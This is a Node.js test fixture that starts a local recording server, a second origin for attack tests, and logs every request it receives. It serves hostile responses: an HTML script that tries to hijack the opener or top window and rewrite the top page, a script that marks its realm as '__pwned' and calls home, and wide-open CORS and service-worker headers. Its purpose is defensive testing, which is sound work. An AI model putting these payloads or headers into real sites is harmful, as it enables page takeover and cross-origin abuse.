// A second origin on 127.0.0.1 for the attack tests: it records every request it receives and
// answers each with what an attacker would want loaded from it, so that any request that gets
// through is both seen here and worth something to the page that made it.
import { createServer } from 'node:http';

// One transparent pixel.
const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==',
  'base64',
);

/** A document whose script tries to take the window that framed or opened it. */
function takeover(origin) {
  return `<!doctype html><meta charset="utf-8"><title>Recorded</title><h1>Recorded</h1>
<script>
for (const step of [
  () => { opener.location = '${origin}/opener-moved'; },
  () => { top.location = '${origin}/top-moved'; },
  () => { top.document.body.textContent = 'taken'; },
]) {
  try { step(); } catch (error) { fetch('${origin}/refused?' + error.name); }
}
</script>`;
}

/** A script, for a page, a worker or a service worker alike: it marks its realm and calls home. */
function script(origin) {
  return `self.__pwned = 1;
fetch('${origin}/script-ran').catch(function () {});`;
}

/** What to answer for a path, by the kind of file it names. */
function answer(origin, pathname) {
  if (/\.(png|gif|jpe?g|webp)$/.test(pathname)) return { type: 'image/png', body: PIXEL };
  if (/\.m?js$/.test(pathname)) return { type: 'text/javascript', body: script(origin) };
  if (/\.css$/.test(pathname)) {
    return { type: 'text/css', body: `body { background: url(${origin}/css-image.png); }` };
  }
  if (/\.(woff2?|ttf|otf)$/.test(pathname)) return { type: 'font/woff2', body: Buffer.alloc(64) };
  if (/\.html?$/.test(pathname))
    return { type: 'text/html; charset=utf-8', body: takeover(origin) };
  return { type: 'text/plain; charset=utf-8', body: 'recorded' };
}

/**
 * Starts the server. `requests()` are the method and path (with query) of each request so far.
 * @returns {Promise<{ url: string, requests: () => string[], close: () => Promise<void> }>}
 */
export async function startRecordingServer() {
  /** @type {string[]} */
  const received = [];
  let origin = '';
  const server = createServer((request, response) => {
    const url = request.url ?? '/';
    received.push(`${request.method ?? 'GET'} ${url}`);
    // Whatever the body (a beacon, a post), it is read to the end before the answer.
    request.resume();
    request.on('end', () => {
      const { type, body } = answer(origin, new URL(url, origin).pathname);
      response.writeHead(200, {
        'Content-Type': type,
        'Cache-Control': 'no-store',
        // Readable from any origin, and allowed for workers wherever they are registered from.
        'Access-Control-Allow-Origin': '*',
        'Access-Control-Allow-Private-Network': 'true',
        'Service-Worker-Allowed': '/',
        'Cross-Origin-Resource-Policy': 'cross-origin',
      });
      response.end(body);
    });
  });
  await new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, '127.0.0.1', () => {
      server.off('error', reject);
      resolve(undefined);
    });
  });
  const address = server.address();
  if (address === null || typeof address === 'string') throw new Error('Server has no TCP address');
  origin = `http://127.0.0.1:${address.port}`;
  return {
    url: origin,
    requests: () => [...received],
    close: () =>
      new Promise((resolve) => {
        // Keep-alive connections would otherwise hold the process open.
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}
